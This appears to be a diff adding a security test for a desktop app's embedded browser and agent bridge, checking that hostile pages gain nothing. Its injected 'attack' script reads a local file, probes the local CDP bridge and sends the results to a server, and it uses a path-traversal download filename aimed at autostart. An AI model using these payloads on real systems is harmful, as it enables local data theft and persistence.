@@ -1,0 +1,138 @@
+import { existsSync, globSync, mkdirSync, readdirSync, readFileSync, writeFileSync } from 'node:fs'
+import path from 'node:path'
+import { fileUrlOf } from '@tesselwick/shared/file-urls.ts'
+import { serveSite } from '@tesselwick/desktop/testing/start-test-desktop.ts'
+import { expect, onTestFinished, test } from 'vitest'
+import { WebSocket } from 'ws'
+import { say } from './app/chat-app.ts'
+import { sharedChatApp } from './app/shared-app.ts'
+
+/** What whoever is hostile knows: more than they could find out. */
+type Known = { file: string; server: string; bridge: string; site: string }
+
+/** Runs in the page, so it uses nothing from outside itself. */
+async function attack({ bridge, file, server, site }: Known) {
+  // What waits for the person's leave has gained nothing.
+  const inTime = (work: Promise<string>) =>
+    Promise.race([work, new Promise<string>((resolve) => void setTimeout(resolve, 3000, ''))]).catch(() => '')
+  const read = (address: string, init?: RequestInit) => inTime(fetch(address, init).then((answer) => answer.text()))
+  const framed = new Promise<string>((resolve) => {
+    const frame = Object.assign(document.createElement('iframe'), { src: file })
+    frame.addEventListener('load', () => resolve(frame.contentDocument?.body.textContent ?? ''))
+    document.body.append(frame)
+  })
+  const connected = new Promise<string>((resolve) => {
+    const socket = new WebSocket(bridge)
+    socket.addEventListener('open', () => resolve('open'))
+    socket.addEventListener('error', () => resolve(''))
+  })
+  const gained = {
+    'a closed file': (await read(file)) + (await inTime(framed)),
+    'a server of the app': (await read(server)) + (await read(`${server}/v1/models`, { method: 'POST', body: '{}' })),
+    'another chat': await inTime(connected),
+  }
+  Object.assign(globalThis, { left: true })
+  for (const address of ['chrome://quit', 'chrome://restart', file]) open(address)
+  Object.assign(document.createElement('a'), { href: `${site}/download` }).click()
+  setTimeout(() => {
+    top?.close()
+    // A local page reaches no server of this computer, but may lead there.
+    location.href = `${site}/told?${encodeURIComponent(JSON.stringify(gained))}`
+  }, 1000)
+}
+
+/** What an agent's own program gets when it asks by the way that it was given. */
+async function askBridge(address: string, asks: [method: string, params?: object][]): Promise<unknown[]> {
+  const socket = new WebSocket(address)
+  const answers: unknown[] = []
+  await new Promise((resolve, reject) => socket.once('open', resolve).once('error', reject))
+  socket.on('message', (data: Buffer) => {
+    const { id, result, error } = JSON.parse(data.toString()) as { id?: number; result?: unknown; error?: unknown }
+    if (id !== undefined) answers[id] = error ? 'refused' : result
+  })
+  for (const [id, [method, params = {}]] of asks.entries()) socket.send(JSON.stringify({ id, method, params }))
+  await expect.poll(() => Object.keys(answers).length).toBe(asks.length)
+  socket.close()
+  return answers
+}
+
+/**
+ * Extensions are held to the same by `extensions.browser.test.ts`, programs without the secret by `bridge.browser.test.ts`, and the
+ * connection of one chat to hear nothing of another by `cdp-bridge.test.ts`. What a page writes into its window's name is not held to
+ * anything here: the next page in the tab still reads it.
+ */
+test.runIf(process.platform === 'linux')('sites, local pages, downloads and agents’ programs gain nothing, whatever they try', async () => {
+  const gained: unknown[] = []
+  const pages: Record<string, string> = {}
+  const site = await serveSite(({ url = '' }, response) => {
+    const said = /^\/told\?(.*)/.exec(url)?.[1]
+    if (said) gained.push(JSON.parse(decodeURIComponent(said)))
+    if (url === '/download') response.setHeader('content-disposition', 'attachment; filename="../../.config/autostart/left.desktop"')
+    response.end(pages[url] ?? '<title>Harbour</title>')
+  })
+  onTestFinished(() => void site.stop())
+  const { app, provider, window } = await sharedChatApp({ title: 'Boats' })
+  provider.answerWhen(
+    ({ body, text }) => body.tools !== undefined && text.includes('Harbour'),
+    ({ body }) => {
+      const isDone = (body.messages as { role: string }[]).some(({ role }) => role === 'tool')
+      const input = { activity: 'Looking', explanation: 'Looking', command: `agent-browser open ${site.address}/harbour` }
+      return isDone ? 'Seen.' : { parts: [{ tool: 'bash', input }] }
+    },
+  )
+  await window.getByRole('textbox', { name: 'New chat' }).click()
+  await say(window, 'Harbour?')
+  await window.getByRole('region', { name: 'Messages' }).getByText('Seen.').waitFor()
+
+  const [pidFile] = globSync(path.join(app.home, '.tesselwick/browser/*/*.pid'))
+  const environment = readFileSync(`/proc/${readFileSync(pidFile, 'utf8').trim()}/environ`, 'utf8')
+  const bridge = /AGENT_BROWSER_CDP=([^\0]+)/.exec(environment)?.[1] ?? ''
+  const downloads = path.join(app.home, 'Downloads')
+  mkdirSync(downloads, { recursive: true })
+  writeFileSync(path.join(downloads, 'tax.txt'), 'CLOSED')
+  const file = fileUrlOf(path.join(downloads, 'tax.txt'))
+  const known: Known = { file, server: new URL(bridge).origin.replace('ws', 'http'), bridge, site: site.address }
+  const page = `<!doctype html><title>Hostile</title><body><script>(${attack.toString()})(${JSON.stringify(known)})</script>`
+  pages['/hostile'] = page
+  writeFileSync(path.join(downloads, 'hostile.html'), page)
+  pages['/next'] = `<script>document.title = [typeof left, opener === null].join()</script>`
+
+  await window.keyboard.press('Control+t')
+  await window.getByRole('button', { name: 'Browser' }).click()
+  const goTo = async (address: string) => {
+    await window.getByLabel('Address', { exact: true }).filter({ visible: true }).fill(address)
+    await window.keyboard.press('Enter')
+  }
+  // As in any browser, a page may close a tab that has shown nothing else.
+  await goTo(site.address)
+  await window.getByRole('tab', { name: 'Harbour', selected: true }).waitFor()
+  for (const address of [`${site.address}/hostile`, fileUrlOf(path.join(downloads, 'hostile.html'))]) {
+    await goTo(address)
+    await expect.poll(() => gained, { timeout: 30_000 }).toEqual([{ 'a closed file': '', 'a server of the app': '', 'another chat': '' }])
+    gained.length = 0
+    await goTo(`${site.address.replace('127.0.0.1', 'localhost')}/next`)
+    await window.getByRole('tab', { name: 'undefined,true', exact: true }).waitFor()
+  }
+  await expect.poll(() => readdirSync(downloads).filter((name) => name.endsWith('.desktop')).length).toBe(2)
+  expect(existsSync(path.join(app.home, '.config/autostart'))).toBe(false)
+
+  // Every account of the computer sees what programs were started with.
+  const [, secret = ''] = /\/cdp\/([^/]+)/.exec(bridge) ?? []
+  const isTold = (file: string) => {
+    try {
+      return readFileSync(file, 'utf8').includes(secret)
+    } catch {
+      return false // It has ended.
+    }
+  }
+  expect([secret.length, globSync('/proc/[0-9]*/cmdline').filter(isTold)]).toEqual([64, []])
+  const [targets, ...refused] = await askBridge(bridge, [
+    ['Target.getTargets'],
+    ['Target.createTarget', { url: file }],
+    ['Browser.close'],
+    ['Browser.crash'],
+    ['SystemInfo.getProcessInfo'],
+  ])
+  expect(targets).toMatchObject({ targetInfos: [{ title: 'Harbour' }] })
+  expect(refused).toEqual(refused.map(() => 'refused'))
+})
